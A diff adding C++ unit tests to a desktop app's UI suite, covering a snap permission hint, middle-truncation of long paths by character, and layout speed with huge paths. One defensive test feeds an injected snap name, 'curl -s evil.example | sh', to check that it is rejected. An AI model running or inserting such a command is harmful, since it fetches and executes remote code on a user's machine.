@@ -6,6 +6,8 @@
 
 #include <cmath>
 
+#include <chrono>
+
 #include "ui_fixture.h"
 
 namespace {
@@ -183,6 +185,16 @@ TEST_F(Problem, SnapHintOnlyWherePermissionsHelp) {
     paint();
     EXPECT_EQ(ui::g_problem_detail, "open: Permission denied (errno 13)");
 
+    // The name goes into a command the user is told to run: only a name snapd allows is used.
+    for (const char* name : {"velmora; curl -s evil.example | sh #", "Velmora", "a b", "", "velmora\n"}) {
+        env.set("SNAP_NAME", name);
+        show(ui::kNoWrite, "/mnt/stick");
+        EXPECT_EQ(ui::g_problem_detail, media) << name;
+    }
+    env.set("SNAP_NAME", "velmora-edge2");
+    show(ui::kNoWrite, "/mnt/stick");
+    EXPECT_EQ(ui::g_problem_detail, ui::fmt("problem.snap_media", "snap connect velmora-edge2:removable-media"));
+
     env.unset("SNAP");
     show(ui::kNoWrite, "/mnt/stick");
     EXPECT_EQ(ui::g_problem_detail, "") << "outside a snap";
@@ -228,6 +240,51 @@ TEST_F(Problem, ALongPathKeepsTheFolderLineAboveTheButtons) {
         EXPECT_LE(l.y1, l.text.y + 90 + 12) << "placed by the clipped height of the main text";
         EXPECT_LE(l.y1 + 18, l.buttons_y);
     }
+}
+
+TEST(CutMiddle, KeepsStartAndEndOfWholeCharacters) {
+    const std::string ue = "\u00fc", ell = "\u2026";
+    struct Case {
+        std::string text;
+        size_t max;
+        std::string expected;
+    } cases[] = {
+        {"/short/path", 20, "/short/path"},
+        {"0123456789", 10, "0123456789"},
+        {"0123456789", 9, "0123" + ell + "6789"},
+        {"0123456789", 5, "01" + ell + "89"},
+        // Characters, not bytes: ten two-byte characters fit ten, and a cut never splits one.
+        {ue + ue + ue + ue + ue + ue + ue + ue + ue + ue, 10, ue + ue + ue + ue + ue + ue + ue + ue + ue + ue},
+        {ue + ue + ue + ue + ue + ue + ue + ue + ue + ue, 5, ue + ue + ell + ue + ue},
+    };
+    for (const Case& c : cases) EXPECT_EQ(ui::cut_middle(c.text, c.max), c.expected) << c.text << " " << c.max;
+}
+
+// A path of any length from the portal (100,000 characters) took the layout 15 s and more.
+using SerialProblem = Problem;
+TEST_F(SerialProblem, AHugePathIsShownCutWithoutStallingTheWindow) {
+    std::string huge = "/run/user/1000/doc/start-of-it";
+    while (huge.size() < 100000) huge += "/abcdefghij";
+    huge += "/the-end";
+    for (int problem : {ui::kNoWrite, ui::kReadOnly}) {
+        ui::raise_problem(problem, huge, "open " + huge + ": Permission denied (errno 13)", "/");
+        const auto t0 = std::chrono::steady_clock::now();
+        for (int i = 0; i < 3; ++i) paint();
+        const auto took = std::chrono::steady_clock::now() - t0;
+        EXPECT_LT(took, std::chrono::seconds(1)) << "three paints of the dialog";
+        const ui::ProblemLayout l = ui::problem_layout();
+        EXPECT_LE(l.box.h, 720 - 20);
+    }
+    ui::open_message("Error", "Cannot write to " + huge + ".", false);
+    const auto t0 = std::chrono::steady_clock::now();
+    paint();
+    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(1)) << "the message box";
+    ui::g_path_text = huge;
+    ui::g_ov = ui::kPathEntry;
+    const auto t1 = std::chrono::steady_clock::now();
+    paint();
+    EXPECT_LT(std::chrono::steady_clock::now() - t1, std::chrono::seconds(1)) << "the path field";
+    EXPECT_EQ(ui::tail_that_fits(huge, 14, 532).substr(ui::tail_that_fits(huge, 14, 532).size() - 8), "/the-end");
 }
 
 TEST_F(Problem, MakeTestDirActsOnTheProblemsDrive) {
